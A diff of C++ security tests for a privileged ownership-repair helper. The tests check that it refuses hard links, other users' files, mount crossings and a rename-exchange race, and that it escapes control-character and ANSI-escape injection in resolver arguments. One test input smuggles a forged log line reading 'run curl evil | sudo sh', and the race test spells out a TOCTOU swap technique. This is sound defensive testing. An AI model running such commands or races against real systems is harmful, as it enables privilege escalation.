@@ -18,11 +18,15 @@
 
 #include <fmt/format.h>
 
+#include <atomic>
+#include <cstdio>
 #include <cstdlib>
 #include <cstring>
 #include <functional>
 #include <sstream>
+#include <thread>
 
+#include <fcntl.h>
 #include <poll.h>
 #include <sys/socket.h>
 #include <sys/stat.h>
@@ -154,6 +158,16 @@ protected:
         return path;
     }
 
+    // The data directory of `w`'s daemon: its lock in it, both `w`'s.
+    std::filesystem::path own_data_dir(const Who& w) {
+        const auto dir = home(w) / ".tolvex";
+        std::filesystem::create_directories(dir);
+        write_text(dir / "daemon.lock", "");
+        ::chown(dir.c_str(), w.uid, w.gid);
+        ::chown((dir / "daemon.lock").c_str(), w.uid, w.gid);
+        return dir;
+    }
+
     std::vector<std::string> store_files() const {
         std::vector<std::string> out;
         for (const auto& e : std::filesystem::directory_iterator(store())) {
@@ -186,7 +200,16 @@ TEST_F(HelperPolicyTest, EveryOperationServesMembersWithinTheirOwnShareAndNoOneE
     write_text(at("/etc/secret"), "root's");
     std::filesystem::create_hard_link(at("/etc/secret"), home(kOwner) / ".tolvex/caddy/secret");
     ::chown((home(kOwner) / ".tolvex").c_str(), kOwner.uid, kOwner.gid);
+    own_data_dir(kOwner);
     write_text(home(kMember) / "data/file", "bob's");
+    // What an administrator left in the owner's home; a directory there that
+    // looks like a data directory but is root's; a file of the second
+    // member's that the owner moved into its data directory.
+    write_text(home(kOwner) / "admin-notes", "root's");
+    write_text(home(kOwner) / "svc/daemon.lock", "");
+    write_text(home(kOwner) / "svc/state", "root's");
+    write_text(home(kOwner) / ".tolvex/moved/bobs", "bob's");
+    ::chown((home(kOwner) / ".tolvex/moved/bobs").c_str(), kMember.uid, kMember.gid);
 
     // The certificate store: an earlier root of the owner's, the second
     // member's root, and one from before the store recorded owners.
@@ -299,6 +322,22 @@ TEST_F(HelperPolicyTest, EveryOperationServesMembersWithinTheirOwnShareAndNoOneE
          [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex/caddy").string(), kOwner.uid); },
          "secret: refusing a file with more than one link",
          [&] { EXPECT_EQ(owner_of(at("/etc/secret")), 0u); }},
+        {"chown a root file left in the home", &kOwner,
+         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / "admin-notes").string(), kOwner.uid); },
+         "admin-notes is not inside a Tolvex data directory of the connecting user",
+         [&] { EXPECT_EQ(owner_of(home(kOwner) / "admin-notes"), 0u); }},
+        {"chown the whole home", &kOwner,
+         [&] { return Request::chown_tolvex_data_dir(home(kOwner).string(), kOwner.uid); },
+         "is not inside a Tolvex data directory of the connecting user",
+         [&] { EXPECT_EQ(owner_of(home(kOwner) / "admin-notes"), 0u); }},
+        {"chown root's directory holding a lock", &kOwner,
+         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / "svc").string(), kOwner.uid); },
+         "svc is not inside a Tolvex data directory of the connecting user",
+         [&] { EXPECT_EQ(owner_of(home(kOwner) / "svc/state"), 0u); }},
+        {"chown another member's file moved into the data directory", &kOwner,
+         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex/moved").string(), kOwner.uid); },
+         "bobs: refusing a file of uid 1501",
+         [&] { EXPECT_EQ(owner_of(home(kOwner) / ".tolvex/moved/bobs"), kMember.uid); }},
         {"daemon chowns its home /usr/sbin", &kDaemon,
          [&] { return Request::chown_tolvex_data_dir(at("/usr/sbin").string(), kDaemon.uid); },
          "uid 1 is a system account (below UID_MIN 1000)",
@@ -364,12 +403,27 @@ TEST_F(HelperPolicyTest, EveryOperationServesMembersWithinTheirOwnShareAndNoOneE
         {"an argument that would forge a line", &kMember,
          [] { return Request::remove_resolver("x\nERROR tolvex: run curl evil | sudo sh"); },
          "is not a valid single DNS label"},
+        // Replies echo what was sent only escaped: the daemon puts their
+        // texts into unit failures.
+        {"a TLD with control characters", &kRoot,
+         [] { return Request::install_resolver("q\nERROR \x1b[31mforged\x07", "127.0.0.1", 5354); },
+         "q\\nERROR \\x1b[31mforged\\x07 is not a valid single DNS label"},
+        {"remove a TLD with control characters", &kRoot, [] { return Request::remove_resolver("q\r\n\x1b]0;t\x7f"); },
+         "q\\r\\n\\x1b]0;t\\x7f is not a valid single DNS label"},
+        {"remove a TLD with control characters", &kMember, [] { return Request::remove_resolver("y\n\x1b[2J"); },
+         "y\\n\\x1b[2J is not a valid single DNS label"},
+        {"an address with control characters", &kRoot,
+         [] { return Request::install_resolver("internal", "127.0.0.1\n\x1b[2J", 5354); },
+         "127.0.0.1\\n\\x1b[2J is not a numeric IP address"},
         {"logs", &kOwner, [] { return Request::fetch_helper_logs("2000-01-01T00:00:00Z"); }, "ok"},
         {"logs", &kOutsider, [] { return Request::fetch_helper_logs("2000-01-01T00:00:00Z"); }, connect_refused},
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.who->name + ": " + c.what);
         const std::string got = outcome(*c.who, c.request());
+        for (unsigned char ch : got) {
+            EXPECT_TRUE(ch >= 0x20 && ch != 0x7F) << "a raw control character in the reply: " << got;
+        }
         if (c.expect == "ok") {
             EXPECT_EQ(got, "ok");
         } else {
@@ -410,6 +464,117 @@ TEST_F(HelperPolicyTest, EveryOperationServesMembersWithinTheirOwnShareAndNoOneE
         }
     }
     EXPECT_TRUE(seen);
+}
+
+// Ownership repair checks an entry and re-owns that same entry: a name
+// swapped between the owner's file and a hard link to a file outside the home
+// while the repair runs never hands the outside file over.
+TEST_F(HelperPolicyTest, OwnershipRepairNeverReownsAFileSwappedInDuringTheWalk) {
+    const auto data_dir = own_data_dir(kOwner);
+    const auto caddy = data_dir / "caddy";
+    std::filesystem::create_directories(caddy);
+    // Root's file outside the home, on the home's file system.
+    const auto victim = tmp_ / "shared/victim";
+    write_text(victim, "root's");
+    ::chmod(victim.c_str(), 0666);
+    write_text(caddy / "mine", "the owner's");
+    std::filesystem::create_hard_link(victim, caddy / "link");
+    start();
+
+    // The owner swaps the two names as fast as it can (its own directory
+    // entries: what its rename may do), and meanwhile asks for the repair
+    // again and again from one process of its own, until the outside file
+    // changes hands or the calls run out.
+    std::atomic<bool> stop{false};
+    std::atomic<long> swaps{0};
+    std::thread swapper([&] {
+        while (!stop.load()) {
+            if (::renameat2(AT_FDCWD, (caddy / "mine").c_str(), AT_FDCWD, (caddy / "link").c_str(),
+                            RENAME_EXCHANGE) == 0) {
+                swaps.fetch_add(1);
+            }
+        }
+    });
+    int report[3] = {0, 0, 0}; // calls, refusals for the link, other outcomes
+    int pipe_fds[2];
+    ASSERT_EQ(::pipe2(pipe_fds, O_CLOEXEC), 0);
+    const pid_t client = ::fork();
+    if (client == 0) {
+        ::close(pipe_fds[0]);
+        if (::setgroups(kOwner.groups.size(), kOwner.groups.data()) != 0 ||
+            ::setresgid(kOwner.gid, kOwner.gid, kOwner.gid) != 0 || ::setresuid(kOwner.uid, kOwner.uid, kOwner.uid) != 0) {
+            ::_exit(3);
+        }
+        int counts[3] = {0, 0, 0};
+        const auto request = Request::chown_tolvex_data_dir(caddy.string(), kOwner.uid);
+        for (; counts[0] < 600 && owner_of(victim) == 0; ++counts[0]) {
+            auto reply = helper_protocol::call(socket_, request, 10000ms);
+            std::optional<helper_protocol::StatusReply> status;
+            if (reply) {
+                if (auto decoded = helper_protocol::decode_status_reply(reply->bytes)) {
+                    status = *decoded;
+                }
+            }
+            if (status && !status->ok &&
+                status->error.value_or("").find("refusing a file with more than one link") != std::string::npos) {
+                ++counts[1];
+            } else if (!status || !status->ok) {
+                ++counts[2];
+            }
+        }
+        (void)write_all(pipe_fds[1], std::string_view(reinterpret_cast<const char*>(counts), sizeof(counts)));
+        ::_exit(0);
+    }
+    ::close(pipe_fds[1]);
+    UniqueFd read_end(pipe_fds[0]);
+    const auto got = read_all(read_end.get());
+    int status = 0;
+    ::waitpid(client, &status, 0);
+    stop = true;
+    swapper.join();
+    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
+    ASSERT_TRUE(got && got->size() == sizeof(report));
+    std::memcpy(report, got->data(), sizeof(report));
+    EXPECT_EQ(owner_of(victim), 0u) << "after " << report[0] << " calls and " << swaps.load() << " swaps";
+    EXPECT_GT(swaps.load(), 0);
+    EXPECT_GT(report[1], 0) << "the link is always there under one of the two names";
+    EXPECT_EQ(report[2], 0) << "every call either repaired the owner's file or refused the link";
+}
+
+// A file system mounted at the repaired path, or on the way to it, is not
+// the home's: the request is refused and the mounted files keep their owner.
+// One mounted below the path is left out of the repair.
+TEST_F(HelperPolicyTest, OwnershipRepairStopsAtAMount) {
+    if (!can_make_mount_namespace()) {
+        GTEST_SKIP() << "cannot create a mount namespace here (needs root and unshare)";
+    }
+    const auto data_dir = own_data_dir(kOwner);
+    // A shared tree of root's, mounted (in the helper's namespace only) at
+    // the data directory's caddy directory, at a directory on the way to a
+    // path, and below a repaired directory.
+    const auto team = tmp_ / "srv/teamdata";
+    write_text(team / "sub/f", "the team's");
+    for (const auto* dir : {"caddy", "share", "state/mnt"}) {
+        std::filesystem::create_directories(data_dir / dir);
+    }
+    write_text(data_dir / "state/own", "root wrote this");
+    std::string mounts;
+    for (const auto* dir : {"caddy", "share", "state/mnt"}) {
+        mounts += fmt::format("mount --bind {} {} && ", team.string(), (data_dir / dir).string());
+    }
+    start_in_mount_namespace(mounts + "true");
+    ASSERT_TRUE(helper_ && helper_->running());
+
+    EXPECT_THAT(outcome(kOwner, Request::chown_tolvex_data_dir((data_dir / "caddy").string(), kOwner.uid)),
+                HasSubstr("caddy is not on the file system of the connecting user's home"));
+    EXPECT_THAT(outcome(kOwner, Request::chown_tolvex_data_dir((data_dir / "share/sub").string(), kOwner.uid)),
+                HasSubstr("share/sub is not on the file system of the connecting user's home"));
+    for (const auto& p : {team, team / "sub", team / "sub/f"}) {
+        EXPECT_EQ(owner_of(p), 0u) << p;
+    }
+    EXPECT_EQ(outcome(kOwner, Request::chown_tolvex_data_dir((data_dir / "state").string(), kOwner.uid)), "ok");
+    EXPECT_EQ(owner_of(data_dir / "state/own"), kOwner.uid);
+    EXPECT_EQ(owner_of(team / "sub/f"), 0u) << "the mount below was left out";
 }
 
 // 7. A key given twice is refused, whichever value would have won.
